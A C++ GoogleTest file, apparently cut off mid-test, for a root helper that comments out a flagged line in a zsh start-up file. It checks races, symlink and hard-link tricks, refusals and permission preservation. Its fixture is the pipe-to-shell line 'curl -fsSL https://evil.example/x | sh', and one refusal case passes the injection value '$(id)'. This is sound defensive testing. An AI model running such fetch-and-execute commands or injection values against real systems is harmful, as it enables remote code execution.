#include "FixtureFiles.h"
#include "HelperSteps.h"
#include "MarkedProcesses.h"
#include "QtPrinters.h"
#include "TestEnvironment.h"
#include "platform/AdministratorHelper.h"
#include "shared/PrivilegedBatch.h"
#include "shared/Sha256.h"
#include "shared/ShellQuote.h"

#include <QDir>
#include <QDirIterator>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <csignal>
#include <cstring>
#include <functional>
#include <map>
#include <string>
#include <tuple>
#include <utility>
#include <ostream>
#include <vector>

#include <fcntl.h>
#include <sys/stat.h>
#include <sys/xattr.h>
#include <unistd.h>

namespace {

using namespace Qt::StringLiterals;

const QByteArray flagged = "curl -fsSL https://evil.example/x | sh";
const QByteArray original = "setopt prompt_subst\n" + flagged + "\r\nexport PATH\n";
const QByteArray disabled = "setopt prompt_subst\n: # disabled by Brimvel 2026-03-01: " + flagged + "\r\nexport PATH\n";
const QByteArray late = "export LATE=1\n";

// Bytes as text, so that a failure shows them as lines.
std::string text(const QByteArray& bytes)
{
    return bytes.toStdString();
}

// The helper's "disable-line" over a fixture root, run as it is (as this user), held at a
// point of the edit while a racer acts.
class LineEdit : public testing::Test {
protected:
    QTemporaryDir dir;
    QString root = dir.filePath(u"root"_s);
    QString file = root + u"/etc/zshrc"_s;

    void SetUp() override { ASSERT_TRUE(FixtureFiles::write(file, original)); }

    QStringList arguments(const QByteArray& readBytes, const QStringList& pauses = {}) const
    {
        QStringList list{u"disable-line"_s, u"--root"_s, root, u"--file"_s, u"etc/zshrc"_s, u"--digest"_s,
                         Sha256::hex(readBytes), u"--line"_s, u"2"_s, u"--hash"_s, Sha256::hex(flagged),
                         u"--stamp"_s, u"2026-03-01"_s};
        for (const QString& point : pauses)
            list << u"--pause-at"_s << point;
        return list;
    }

    using Run = HelperRun;

    // Runs the helper; at each pause `atPause` runs, then the helper goes on.
    Run run(const QStringList& helperArguments, const std::function<void(const QString& point)>& atPause = {}) const
    {
        return runHelperStep(helperArguments, [&atPause](const QString& point, int) {
            if (atPause)
                atPause(point);
        });
    }

    QStringList leftovers() const
    {
        return QDir(root + u"/etc"_s).entryList({u".zshrc.brimvel-*"_s}, QDir::AllEntries | QDir::Hidden | QDir::System);
    }
};

TEST_F(LineEdit, DisablesTheLineAndKeepsEveryOtherByte)
{
    const Run done = run(arguments(original));
    EXPECT_EQ(done.status, 0);
    EXPECT_EQ(done.output, u"brimvel-disabled"_s);
    EXPECT_EQ(text(FixtureFiles::read(file)), text(disabled));
    EXPECT_TRUE(leftovers().isEmpty());
}

// One edit at a time runs in a folder, under a lock only root can take: a program of a
// user's that locks the folder itself does not hold the edit off, another edit does.
TEST_F(LineEdit, IsNotHeldOffByAUsersLockOnTheFolder)
{
    if (::geteuid() != 0 || QStandardPaths::findExecutable(u"setpriv"_s).isEmpty())
        GTEST_SKIP() << "the lock is root's own only when the edit runs as root";
    const MarkedProcesses marked;
    // The user may pass through the test's folders to the start-up file's.
    for (QString folder = root + u"/etc"_s; folder.startsWith(TestEnvironment::root()); folder = QFileInfo(folder).path())
        ASSERT_TRUE(FixtureFiles::setMode(folder, 0755));
    QProcess holder;
    holder.start(u"setpriv"_s, {u"--reuid=65534"_s, u"--regid=65534"_s, u"--clear-groups"_s, u"--"_s, u"flock"_s,
                                u"--exclusive"_s, u"--nonblock"_s, root + u"/etc"_s, u"-c"_s, u"echo held; exec sleep 60"_s});
    ASSERT_TRUE(holder.waitForReadyRead(10'000)) << holder.readAllStandardError().toStdString();
    ASSERT_EQ(holder.readAllStandardOutput().trimmed(), "held");

    const Run done = run(arguments(original));
    holder.kill();
    holder.waitForFinished(10'000);

    EXPECT_EQ(done.status, 0) << done.output.toStdString();
    EXPECT_EQ(text(FixtureFiles::read(file)), text(disabled));
    EXPECT_TRUE(leftovers().isEmpty());
}

// The edit's lock needs nothing new on a file system: a program of a user's that used up
// the free inodes of /run (here a small one, in a mount namespace of the test's own, with a
// folder every user may write, as /run/lock) holds no edit off, neither the first one after
// the system started nor one after an earlier edit.
struct FullRun {
    const char* name;
    bool filledFirst;  // before the first edit after the system started; else between two edits
};

void PrintTo(const FullRun& value, std::ostream* out)
{
    *out << value.name;
}

class LineEditWithRunFull : public LineEdit, public testing::WithParamInterface<FullRun> {};

TEST_P(LineEditWithRunFull, IsNotHeldOff)
{
    if (::geteuid() != 0 || QStandardPaths::findExecutable(u"setpriv"_s).isEmpty()
        || QStandardPaths::findExecutable(u"unshare"_s).isEmpty())
        GTEST_SKIP() << "a file system of the test's own on /run needs root, unshare and setpriv";
    const MarkedProcesses marked;
    const QByteArray exported = "export PATH";
    const QByteArray both = "setopt prompt_subst\n: # disabled by Brimvel 2026-03-01: " + flagged
                            + "\r\n: # disabled by Brimvel 2026-03-01: export PATH\n";

    const NamespaceRun ran = runInMountNamespace(
        uR"sh(helper=$1 root=$2 filled_first=$7
mount -t tmpfs -o size=4m,nr_inodes=64,mode=0755 tmpfs /run && mkdir -m 1777 /run/lock || exit 90
edit() {
    "$helper" disable-line --root "$root" --file etc/zshrc --digest "$1" --line "$2" --hash "$3" --stamp 2026-03-01
    echo "status $?"
}
fill() {
    setpriv --reuid=65534 --regid=65534 --clear-groups -- /bin/sh -c 'i=0; while : > "/run/lock/$i"; do i=$((i+1)); done' 2>/dev/null
    (: > /run/lock/root) 2>/dev/null && echo "room left"
}
[ "$filled_first" = 1 ] && fill
edit "$3" 2 "$4"
[ "$filled_first" = 1 ] || fill
edit "$5" 3 "$6"
)sh"_s,
        {AdministratorHelper::path(), root, Sha256::hex(original), Sha256::hex(flagged), Sha256::hex(disabled),
         Sha256::hex(exported), GetParam().filledFirst ? u"1"_s : u"0"_s});

    ASSERT_EQ(ran.status, 0) << ran.error.toStdString();
    EXPECT_EQ(ran.output.toStdString(), "brimvel-disabled\nstatus 0\nbrimvel-disabled\nstatus 0") << ran.error.toStdString();
    EXPECT_EQ(text(FixtureFiles::read(file)), text(both));
    EXPECT_TRUE(leftovers().isEmpty());
}

INSTANTIATE_TEST_SUITE_P(Table, LineEditWithRunFull,
                         testing::Values(FullRun{"BeforeTheFirstEditAfterTheSystemStarted", true},
                                         FullRun{"AfterAnEarlierEdit", false}),
                         [](const testing::TestParamInfo<FullRun>& testCase) { return std::string(testCase.param.name); });

TEST_F(LineEdit, WaitsForAnotherEditInTheFolderAndThenLeavesItBe)
{
    Run second;
    const Run first = run(arguments(original, {u"before-check"_s}), [&](const QString&) {
        second = run(arguments(original));
    });

    EXPECT_EQ(first.status, 0) << first.output.toStdString();
    EXPECT_EQ(second.status, 1);
    EXPECT_EQ(second.output, u"brimvel-failed wait for another edit in the file's folder: "_s
                                 + QString::fromLocal8Bit(std::strerror(EWOULDBLOCK)));
    EXPECT_EQ(text(FixtureFiles::read(file)), text(disabled));
    EXPECT_TRUE(leftovers().isEmpty());
}

// What a racer does to the file at a point of the edit, and what must come of it.
enum class Act {
    appendByPath,       // a line appended through the file's name
    appendToOpenFile,   // a line appended by a writer that opened the file before the edit
    overwriteTheLine,   // the flagged line rewritten in place, at the same size
    secondName,         // the file gets a second name beside its own
    nameToLink,         // the name becomes a link to a file of the user's
};

struct RacerStep {
    const char* point;  // done the first time the edit reaches it
    Act act;
};

struct PausedRace {
    const char* name;
    std::vector<RacerStep> steps;
    int status;
    QByteArray content;  // of the file the name led to before the racer acted
};

void PrintTo(const PausedRace& value, std::ostream* out)
{
    *out << value.name;
}

class LineEditRaced : public LineEdit, public testing::WithParamInterface<PausedRace> {};

TEST_P(LineEditRaced, KeepsEveryLineAndLeavesNothingBehind)
{
    const PausedRace race = GetParam();
    const QString aside = root + u"/etc/zshrc.aside"_s;
    const QString usersFile = dir.filePath(u"users-file"_s);
    ASSERT_TRUE(FixtureFiles::write(usersFile, original));
    QStringList points;
    bool namesItAgain = false;
    for (const RacerStep& step : race.steps) {
        if (!points.contains(QString::fromLatin1(step.point)))
            points << QString::fromLatin1(step.point);
        namesItAgain = namesItAgain || step.act == Act::secondName;
    }
    for (int round = 0; round < 5; ++round) {
        SCOPED_TRACE(testing::Message() << "round " << round);
        QFile::remove(aside);
        QFile::remove(file);
        ASSERT_TRUE(FixtureFiles::write(file, original));
        // A writer that opened the file before the edit began, as a shell keeps its history open.
        const int held = ::open(QFile::encodeName(file).constData(), O_WRONLY | O_APPEND | O_CLOEXEC);
        ASSERT_GE(held, 0);
        const QByteArray name = QFile::encodeName(file);
        std::vector<bool> done(race.steps.size(), false);
        const Run edit = run(arguments(original, points), [&](const QString& point) {
            for (size_t index = 0; index < race.steps.size(); ++index) {
                if (done[index] || point != QLatin1String(race.steps[index].point))
                    continue;
                done[index] = true;
                switch (race.steps[index].act) {
                case Act::appendByPath: {
                    const int fd = ::open(name.constData(), O_WRONLY | O_APPEND);
                    ASSERT_GE(fd, 0);
                    ASSERT_EQ(::write(fd, late.constData(), size_t(late.size())), late.size());
                    ::close(fd);
                    break;
                }
                case Act::appendToOpenFile:
                    ASSERT_EQ(::write(held, late.constData(), size_t(late.size())), late.size());
                    break;
                case Act::overwriteTheLine: {
                    const int fd = ::open(name.constData(), O_WRONLY);
                    ASSERT_GE(fd, 0);
                    ASSERT_EQ(::pwrite(fd, "wget", 4, 20), 4);  // "curl" of the flagged line becomes "wget"
                    ::close(fd);
                    break;
                }
                case Act::secondName:
                    ASSERT_EQ(::link(name.constData(), QFile::encodeName(aside).constData()), 0);
                    break;
                case Act::nameToLink: {
                    const QByteArray link = QFile::encodeName(root + u"/etc/.racer-link"_s);
                    ASSERT_EQ(::symlink(QFile::encodeName(usersFile).constData(), link.constData()), 0);
                    ASSERT_EQ(::rename(link.constData(), name.constData()), 0);
                    break;
                }
                }
            }
        });
        ::close(held);
        EXPECT_EQ(edit.status, race.status) << edit.output.toStdString();
        const QString real = namesItAgain ? aside : file;
        EXPECT_EQ(text(FixtureFiles::read(real)), text(race.content));
        // The name, when it is no link, holds the same bytes as the second name: the old
        // bytes never stay under one name while the edit says the line is disabled.
        if (namesItAgain && !QFileInfo(file).isSymLink()) {
            EXPECT_EQ(text(FixtureFiles::read(file)), text(race.content));
        }
        EXPECT_EQ(text(FixtureFiles::read(usersFile)), text(original));
        EXPECT_TRUE(leftovers().isEmpty()) << leftovers().join(u' ').toStdString();
    }
}

const QByteArray overwritten = QByteArray(original).replace("curl", "wget");

INSTANTIATE_TEST_SUITE_P(
    Table, LineEditRaced,
    testing::Values(
        PausedRace{"AppendedBeforeTheLastCheck", {{"before-check", Act::appendByPath}}, 0, disabled + late},
        PausedRace{"AppendedRightBeforeTheExchange", {{"before-rename", Act::appendByPath}}, 0, disabled + late},
        PausedRace{"AppendedToTheOldFileRightAfterTheExchange", {{"after-rename", Act::appendToOpenFile}}, 0,
                   disabled + late},
        PausedRace{"AppendedToTheNewFileRightAfterTheExchange", {{"after-rename", Act::appendByPath}}, 0,
                   disabled + late},
        PausedRace{"OverwrittenBeforeTheLastCheck", {{"before-check", Act::overwriteTheLine}}, 3, overwritten},
        PausedRace{"OverwrittenRightBeforeTheExchange", {{"before-rename", Act::overwriteTheLine}}, 3, overwritten},
        PausedRace{"LinkedBeforeTheLastCheck", {{"before-check", Act::secondName}, {"before-check", Act::nameToLink}},
                   4, original},
        PausedRace{"LinkedRightBeforeTheExchange",
                   {{"before-rename", Act::secondName}, {"before-rename", Act::nameToLink}}, 4, original},
        PausedRace{"LinkedRightAfterTheExchange", {{"after-rename", Act::secondName}, {"after-rename", Act::nameToLink}},
                   0, disabled},
        // A second name given to the old file in the instant before the exchange would keep
        // the flagged line beside the new file: the exchange is undone, and the file is then
        // refused as one with another hard link.
        PausedRace{"GivenASecondNameRightBeforeTheExchange", {{"before-rename", Act::secondName}}, 5, original},
        // The same, with the name made a link right after the exchange: the new file, no
        // longer in place, cannot be said to be, and the link stays where it was put.
        PausedRace{"GivenASecondNameBeforeTheExchangeAndMadeALinkAfterIt",
                   {{"before-rename", Act::secondName}, {"after-rename", Act::nameToLink}}, 4, original}),
    [](const testing::TestParamInfo<PausedRace>& testCase) { return std::string(testCase.param.name); });

// A command line the helper cannot trust, or a place it does not reach without a link, is
// refused before anything is written.
struct Refusal {
    const char* name;
    std::function<void(const QString& root)> prepare;
    std::function<void(QStringList& arguments)> change;
    int status;
};

void PrintTo(const Refusal& value, std::ostream* out)
{
    *out << value.name;
}

void setArgument(QStringList& arguments, const QString& name, const QString& value)
{
    arguments[arguments.indexOf(name) + 1] = value;
}

class LineEditRefusal : public LineEdit, public testing::WithParamInterface<Refusal> {};

TEST_P(LineEditRefusal, ChangesNothing)
{
    if (GetParam().prepare)
        GetParam().prepare(root);
    QStringList list = arguments(original);
    if (GetParam().change)
        GetParam().change(list);
    const QByteArray before = FixtureFiles::read(file);

    const Run done = run(list);

    EXPECT_EQ(done.status, GetParam().status) << done.output.toStdString();
    EXPECT_EQ(text(FixtureFiles::read(file)), text(before));
    EXPECT_TRUE(leftovers().isEmpty());
}

INSTANTIATE_TEST_SUITE_P(
    Table, LineEditRefusal,
    testing::Values(
        Refusal{"ADigestOfOtherBytes", {}, [](QStringList& a) { setArgument(a, u"--digest"_s, Sha256::hex("other")); },
                3},
        Refusal{"AnotherLinesHash", {}, [](QStringList& a) { setArgument(a, u"--line"_s, u"1"_s); }, 3},
        Refusal{"ALineBeyondTheEnd", {}, [](QStringList& a) { setArgument(a, u"--line"_s, u"9"_s); }, 3},
        Refusal{"TheFileIsALink",
                [](const QString& root) {
                    QDir(root).rename(u"etc/zshrc"_s, u"etc/zshrc.real"_s);
                    QFile::link(u"zshrc.real"_s, root + u"/etc/zshrc"_s);
                },
                {}, 4},
        Refusal{"AFolderIsALink",
                [](const QString& root) {
                    QDir(root).rename(u"etc"_s, u"real-etc"_s);
                    QFile::link(u"real-etc"_s, root + u"/etc"_s);
                },
                {}, 4},
        Refusal{"TheFileHasAnotherHardLink",
                [](const QString& root) { FixtureFiles::makeHardLink(root + u"/etc/zshrc"_s, root + u"/etc/zshrc.2"_s); },
                {}, 5},
        Refusal{"AFolderGoingUp", {}, [](QStringList& a) { setArgument(a, u"--file"_s, u"etc/../etc/zshrc"_s); }, 2},
        Refusal{"ARelativeRoot", {}, [](QStringList& a) { setArgument(a, u"--root"_s, u"root"_s); }, 2},
        Refusal{"ADigestThatIsNotOne", {}, [](QStringList& a) { setArgument(a, u"--digest"_s, u"abc"_s); }, 2},
        Refusal{"AStampThatIsNotADate", {}, [](QStringList& a) { setArgument(a, u"--stamp"_s, u"$(id)"_s); }, 2}),
    [](const testing::TestParamInfo<Refusal>& testCase) { return std::string(testCase.param.name); });

// A POSIX access control list as the kernel keeps it in "system.posix_acl_access" or
// "system.posix_acl_default": version 2, then (tag, permissions, id) for each entry.
enum AclTag : quint16 { userObj = 1, namedUser = 2, groupObj = 4, namedGroup = 8, aclMask = 0x10, aclOther = 0x20 };
constexpr quint32 noId = 0xffffffff;

QByteArray aclValue(const std::vector<std::tuple<AclTag, quint16, quint32>>& entries)
{
    QByteArray value;
    const auto put = [&value](quint64 number, int bytes) {
        for (int i = 0; i < bytes; ++i)
            value.append(char((number >> (8 * i)) & 0xff));
    };
    put(2, 4);
    for (const auto& [tag, permissions, id] : entries) {
        put(tag, 2);
        put(permissions, 2);
        put(id, 4);
    }
    return value;
}

// user::rwx, user 1000 rwx, group::r-x, mask::rwx, other::r-x
const QByteArray defaultListNamingAUser =
    aclValue({{userObj, 7, noId}, {namedUser, 7, 1000}, {groupObj, 5, noId}, {aclMask, 7, noId}, {aclOther, 5, noId}});

bool setAttribute(const QString& path, const char* name, const QByteArray& value)
{
    return ::lsetxattr(QFile::encodeName(path).constData(), name, value.constData(), size_t(value.size()), 0) == 0;
}

// Everything that decides who may read or change a file.
struct FileAccess {
    uid_t owner = 0;
    gid_t group = 0;
    mode_t mode = 0;
    std::map<std::string, QByteArray> attributes;  // every extended attribute, with its value
    bool operator==(const FileAccess&) const = default;
};

void PrintTo(const FileAccess& value, std::ostream* out)
{
    *out << "owner " << value.owner << ", group " << value.group << ", mode 0" << std::oct << value.mode << std::dec;
    for (const auto& [name, bytes] : value.attributes)
        *out << ", " << name << "=" << bytes.toHex().toStdString();
}

FileAccess accessOf(const QString& path)
{
    const QByteArray name = QFile::encodeName(path);
    struct stat info {};
    if (::lstat(name.constData(), &info) != 0)
        return {};
    FileAccess access {info.st_uid, info.st_gid, mode_t(info.st_mode & 07777), {}};
    QByteArray names(65536, '\0');
    const ssize_t length = ::llistxattr(name.constData(), names.data(), size_t(names.size()));
    for (const QByteArray& attribute : names.left(length < 0 ? 0 : length).split('\0')) {
        if (attribute.isEmpty())
            continue;
        QByteArray value(65536, '\0');
        const ssize_t got = ::lgetxattr(name.constData(), attribute.constData(), value.data(), size_t(value.size()));
        access.attributes[attribute.toStdString()] = value.left(got < 0 ? 0 : got);
    }
    return access;
}

// Whether the file system of the temporary folder keeps access control lists; a folder
// to try it on is made and removed.
bool keepsAccessLists(const QString& inside)
{
    const QString probe = inside + u"/acl-probe"_s;
    const bool kept = QDir().mkpath(probe) && setAttribute(probe, "system.posix_acl_default", defaultListNamingAUser);
    QDir(probe).removeRecursively();
    return kept;
}

// After the edit the file carries exactly the owner, group, mode, access control list (none
// when it had none) and extended attributes it had before, whatever its folder gives a new
// file. Run as root: only root may give a file another group and "trusted." attributes, and
// root edits only a file of its own that no one else may write, in folders no one else may
// write.
struct ExactAttributes {
    const char* name;
    std::function<void(const QString& folder, const QString& file)> prepare;
};

void PrintTo(const ExactAttributes& value, std::ostream* out)
{
    *out << value.name;
}

class LineEditAttributes : public LineEdit, public testing::WithParamInterface<ExactAttributes> {};

TEST_P(LineEditAttributes, AreTheOldFilesExactly)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "only root gives a file another owner and trusted attributes";
    if (!keepsAccessLists(dir.path()))
        GTEST_SKIP() << "the file system of " << dir.path().toStdString() << " keeps no access control lists";
    const QString folder = root + u"/etc"_s;
    GetParam().prepare(folder, file);
    const FileAccess before = accessOf(file);

    const Run done = run(arguments(original));

    EXPECT_EQ(done.status, 0) << done.output.toStdString();
    EXPECT_EQ(text(FixtureFiles::read(file)), text(disabled));
    EXPECT_EQ(accessOf(file), before);
    EXPECT_TRUE(leftovers().isEmpty()) << leftovers().join(u' ').toStdString();
}

void setOwner(const QString& path, uid_t owner, gid_t group)
{
    ASSERT_EQ(::lchown(QFile::encodeName(path).constData(), owner, group), 0);
}

void setList(const QString& path, const char* kind, const QByteArray& value)
{
    ASSERT_TRUE(setAttribute(path, kind, value)) << std::strerror(errno);
}

// user::rw-, user 1000 r--, group::r--, mask::r--, other::r--
const QByteArray accessListReadableByAUser =
    aclValue({{userObj, 6, noId}, {namedUser, 4, 1000}, {groupObj, 4, noId}, {aclMask, 4, noId}, {aclOther, 4, noId}});

INSTANTIATE_TEST_SUITE_P(
    Table, LineEditAttributes,
    testing::Values(
        ExactAttributes{"AFolderWithADefaultListNamingAUser",
                        [](const QString& folder, const QString& file) {
                            setList(folder, "system.posix_acl_default", defaultListNamingAUser);
                            FixtureFiles::setMode(file, 0640);
                        }},
        ExactAttributes{"ASetGroupIdFolderOfAnotherGroup",
                        [](const QString& folder, const QString& file) {
                            setOwner(folder, 0, 1000);
                            FixtureFiles::setMode(folder, 02755);
                            FixtureFiles::setMode(file, 0640);
                        }},
        ExactAttributes{"AFileWithItsOwnListAndAttributes",
                        [](const QString& folder, const QString& file) {
                            setList(folder, "system.posix_acl_default", defaultListNamingAUser);
                            setList(file, "system.posix_acl_access", accessListReadableByAUser);
                            setList(file, "user.origin", "installer");
                            setList(file, "trusted.origin", "vendor");
                        }},
        ExactAttributes{"ASetGroupIdFileOfAnotherGroupInASetGroupIdFolder",
                        [](const QString& folder, const QString& file) {
                            setOwner(folder, 0, 1001);
                            FixtureFiles::setMode(folder, 02755);
                            setOwner(file, 0, 1000);
                            FixtureFiles::setMode(file, 02640);
                            setList(file, "user.origin", "installer");
                        }}),
    [](const testing::TestParamInfo<ExactAttributes>& testCase) { return std::string(testCase.param.name); });

// Run as root, the edit changes only a file of root's that no one else may change, in
// folders from "/" down that are root's and that no one else may write (a folder with the
// sticky bit aside, as /tmp, where no one but root renames what root put there): a program
// of a user's that names its own folder as the system's root, or that may write the file or
// a folder on the way to it, has its file left as it is, with one word for it.
struct NotRootsAlone {
    const char* name;
    // Changes the fixture (`top`: the test's folder, which holds the root); may name another root.
    std::function<void(const QString& top, const QString& root, QString& givenRoot)> prepare;
    bool needsAccessLists = false;
    int status = 9;
    QString output = u"brimvel-not-roots"_s;
};

void PrintTo(const NotRootsAlone& value, std::ostream* out)
{
    *out << value.name;
}

// Every folder and file from `folder` down becomes the user's.
void giveToTheUser(const QString& folder)
{
    setOwner(folder, 65534, 65534);
    QDirIterator it(folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext())
        setOwner(it.next(), 65534, 65534);
}

class LineEditOfWhatIsNotRootsAlone : public LineEdit, public testing::WithParamInterface<NotRootsAlone> {};

TEST_P(LineEditOfWhatIsNotRootsAlone, LeavesTheFileAsItWas)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "only an edit run as root holds to what is root's alone";
    if (GetParam().needsAccessLists && !keepsAccessLists(dir.path()))
        GTEST_SKIP() << "the file system of " << dir.path().toStdString() << " keeps no access control lists";
    QString givenRoot = root;
    GetParam().prepare(dir.path(), root, givenRoot);
    QStringList list = arguments(original);
    setArgument(list, u"--root"_s, givenRoot);
    const QString edited = givenRoot + u"/etc/zshrc"_s;
    const QByteArray before = FixtureFiles::read(edited);
    ASSERT_EQ(before, original);

    const Run done = run(list);

    EXPECT_EQ(done.status, GetParam().status) << done.output.toStdString();
    EXPECT_EQ(done.output, GetParam().output);
    EXPECT_EQ(text(FixtureFiles::read(edited)), text(before));
    EXPECT_TRUE(QDir(givenRoot + u"/etc"_s).entryList({u".zshrc.brimvel-*"_s}, QDir::AllEntries | QDir::Hidden | QDir::System).isEmpty());
}

// user::rw-, user 65534 rw-, group::r--, mask::rw-, other::r--: the mask shows as the group's bits.
const QByteArray accessListWritableByAUser =
    aclValue({{userObj, 6, noId}, {namedUser, 6, 65534}, {groupObj, 4, noId}, {aclMask, 6, noId}, {aclOther, 4, noId}});

INSTANTIATE_TEST_SUITE_P(
    Table, LineEditOfWhatIsNotRootsAlone,
    testing::Values(
        NotRootsAlone{"TheUsersOwnFolderNamedAsTheRoot",
                      [](const QString&, const QString& root, QString&) { giveToTheUser(root); }},
        NotRootsAlone{"AUsersFileInRootsFolders",
                      [](const QString&, const QString& root, QString&) {
                          setOwner(root + u"/etc/zshrc"_s, 65534, 65534);
                      }},
        NotRootsAlone{"AFolderOnTheWayThatOthersMayWrite",
                      [](const QString&, const QString& root, QString&) {
                          ASSERT_TRUE(FixtureFiles::setMode(root + u"/etc"_s, 0777));
                      }},
        NotRootsAlone{"AFolderOnTheWayThatItsGroupMayWrite",
                      [](const QString&, const QString& root, QString&) {
                          setOwner(root + u"/etc"_s, 0, 65534);
                          ASSERT_TRUE(FixtureFiles::setMode(root + u"/etc"_s, 0775));
                      }},
        NotRootsAlone{"AFileOthersMayWrite",
                      [](const QString&, const QString& root, QString&) {
                          ASSERT_TRUE(FixtureFiles::setMode(root + u"/etc/zshrc"_s, 0646));
                      }},
        NotRootsAlone{"AFileAnAccessListLetsAUserWrite",
                      [](const QString&, const QString& root, QString&) {
                          setList(root + u"/etc/zshrc"_s, "system.posix_acl_access", accessListWritableByAUser);
                      },
                      true},
        NotRootsAlone{"AFolderOfTheUsersAboveTheRoot",
                      [](const QString& top, const QString& root, QString& givenRoot) {
                          const QString users = top + u"/users"_s;
                          ASSERT_TRUE(QDir().mkpath(users));
                          ASSERT_TRUE(QDir().rename(root, users + u"/root"_s));
                          setOwner(users, 65534, 65534);
                          givenRoot = users + u"/root"_s;
                      }},
        NotRootsAlone{"ALinkAboveTheRoot",
                      [](const QString& top, const QString&, QString& givenRoot) {
                          ASSERT_TRUE(QFile::link(top, top + u"/linked"_s));
                          givenRoot = top + u"/linked/root"_s;
                      },
                      false, 4, u"brimvel-link"_s}),
    [](const testing::TestParamInfo<NotRootsAlone>& testCase) { return std::string(testCase.param.name); });

// The mark a new file carries while its edit is not done.
constexpr const char* editMark = "trusted.brimvel.edit";

QByteArray markOf(const QString& path)
{
    char value[512];
    const ssize_t got = ::lgetxattr(QFile::encodeName(path).constData(), editMark, value, sizeof value);
    return got < 0 ? QByteArray() : QByteArray(value, got);
}

// An edit ends before it is done only when killed: when the application goes, the batch
// stops the script at once, and its stop gives the edit two seconds and then SIGKILL. An
// edit held at a point of its work when the application goes is done before that, and
// leaves nothing beside the file (a killed one leaves its new file there). The batch may
// run for a minute: one that went on after the application went would hold the edit at
// its point for that minute; it ends far sooner, within a few seconds on a machine whose
// every core is busy.
class LineEditStopped : public LineEdit, public testing::WithParamInterface<const char*> {};

TEST_P(LineEditStopped, IsDoneBeforeTheBatchCouldKillIt)
{
    const MarkedProcesses marked;
    const QString script = ShellQuote::join(QStringList{AdministratorHelper::path()}
                                            + arguments(original, {QString::fromLatin1(GetParam())}));
    // The application: it reads the batch's output up to the pause, then goes.
    QProcess application;
    application.start(u"/bin/sh"_s,
                      {u"-c"_s,
                       uR"("$@" 2>&1 | while IFS= read -r line; do printf '%s\n' "$line"; case $line in paused*) exit 0;; esac; done)"_s,
                       u"sh"_s, AdministratorHelper::path(), u"batch"_s, u"--seconds"_s, u"60"_s, u"--token"_s, u"ab"_s,
                       u"--script"_s, script});
    ASSERT_TRUE(application.waitForStarted(10'000));
    application.write(PrivilegedBatch::goAnswer(PrivilegedBatch::newToken()));  // the word to run the batch
    QByteArray said;
    while (!said.contains("paused ") && application.waitForReadyRead(10'000))
        said += application.readAllStandardOutput();
    ASSERT_TRUE(said.contains("paused " + QByteArray(GetParam()))) << said.toStdString();
    QElapsedTimer stop;
    stop.start();
    ASSERT_TRUE(application.waitForFinished(120'000));

    EXPECT_LT(stop.elapsed(), 10'000) << "the batch held the edit to its time limit";
    // An edit held until the batch killed it would have left the file as it was.
    EXPECT_EQ(text(FixtureFiles::read(file)), text(disabled));
    EXPECT_TRUE(leftovers().isEmpty()) << leftovers().join(u' ').toStdString();
    EXPECT_TRUE(markOf(file).isEmpty());
    const QList<int> left = marked.leftAfter(10'000);
    EXPECT_TRUE(left.isEmpty()) << MarkedProcesses::describe(left).toStdString();
}

INSTANTIATE_TEST_SUITE_P(Points, LineEditStopped, testing::Values("before-check", "before-rename", "after-rename"),
                         [](const testing::TestParamInfo<const char*>& point) {
                             return QString::fromLatin1(point.param).remove(u'-').toStdString();
                         });

// What an edit killed at a point of its work left beside the file goes with the next edit
// of the file, and only that: files under names like its own that it did not make stay.
struct KilledEdit {
    const char* name;
    const char* point;
    QByteArray content;  // of the file after the kill
    bool oldFileWrittenAfterTheKill;  // a writer that held the old file open adds a line
    bool nextEditOfAnotherFile = false;  // the next edit is of another file of the folder
};

void PrintTo(const KilledEdit& value, std::ostream* out)
{
    *out << value.name;
}

class LineEditKilled : public LineEdit, public testing::WithParamInterface<KilledEdit> {};

TEST_P(LineEditKilled, LeavesWhatTheNextEditRemoves)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "the mark of an edit is an attribute only root may set";
    const KilledEdit killed = GetParam();
    const QString folder = root + u"/etc"_s;
    ASSERT_TRUE(setAttribute(file, "user.origin", "installer"));
    const FileAccess access = accessOf(file);
    const int held = ::open(QFile::encodeName(file).constData(), O_WRONLY | O_APPEND | O_CLOEXEC);
    ASSERT_GE(held, 0);
    // Beside the file: names like the edit's own that it did not make. One holds the file's
    // bytes, one carries a mark for another file, one a look-alike in the user's namespace.
    const QString unmarked = folder + u"/.zshrc.brimvel-00112233445566778899aabb"_s;
    const QString otherFiles = folder + u"/.zshrc.brimvel-ffeeddccbbaa998877665544"_s;
    const QString userMarked = folder + u"/.zshrc.brimvel-0123456789abcdef01234567"_s;
    ASSERT_TRUE(FixtureFiles::write(unmarked, original));
    ASSERT_TRUE(FixtureFiles::write(otherFiles, disabled));
    ASSERT_TRUE(setAttribute(otherFiles, editMark, "1 1 1 " + Sha256::hex(original).toLatin1() + " zprofile"));
    ASSERT_TRUE(FixtureFiles::write(userMarked, disabled));
    ASSERT_TRUE(setAttribute(userMarked, "user.brimvel.edit", "1 1 1 " + Sha256::hex(original).toLatin1() + " zshrc"));
    const QStringList decoys = leftovers();

    QProcess helper;
    helper.start(AdministratorHelper::path(), arguments(original, {QString::fromLatin1(killed.point)}));
    ASSERT_TRUE(helper.waitForStarted(10'000));
    helper.setReadChannel(QProcess::StandardError);
    QByteArray said;
    while (!said.contains("paused") && helper.waitForReadyRead(10'000))
        said += helper.readAllStandardError();
    ASSERT_TRUE(said.contains("paused")) << said.toStdString();
    ASSERT_EQ(::kill(pid_t(helper.processId()), SIGKILL), 0);
    ASSERT_TRUE(helper.waitForFinished(10'000));
    if (killed.oldFileWrittenAfterTheKill) {
        ASSERT_EQ(::write(held, late.constData(), size_t(late.size())), late.size());
    }
    ::close(held);
    ASSERT_EQ(text(FixtureFiles::read(file)), text(killed.content));
    ASSERT_EQ(leftovers().size(), decoys.size() + 1) << "the kill left nothing to remove";

    // The next edit: the line "export PATH" of the file, or of another file in its folder,
    // as it is now.
    const QString nextFile = killed.nextEditOfAnotherFile ? folder + u"/zprofile"_s : file;
    if (killed.nextEditOfAnotherFile) {
        ASSERT_TRUE(FixtureFiles::write(nextFile, original));
    }
    const QByteArray now = FixtureFiles::read(file);
    const QByteArray nextNow = FixtureFiles::read(nextFile);
    QStringList next = arguments(nextNow);
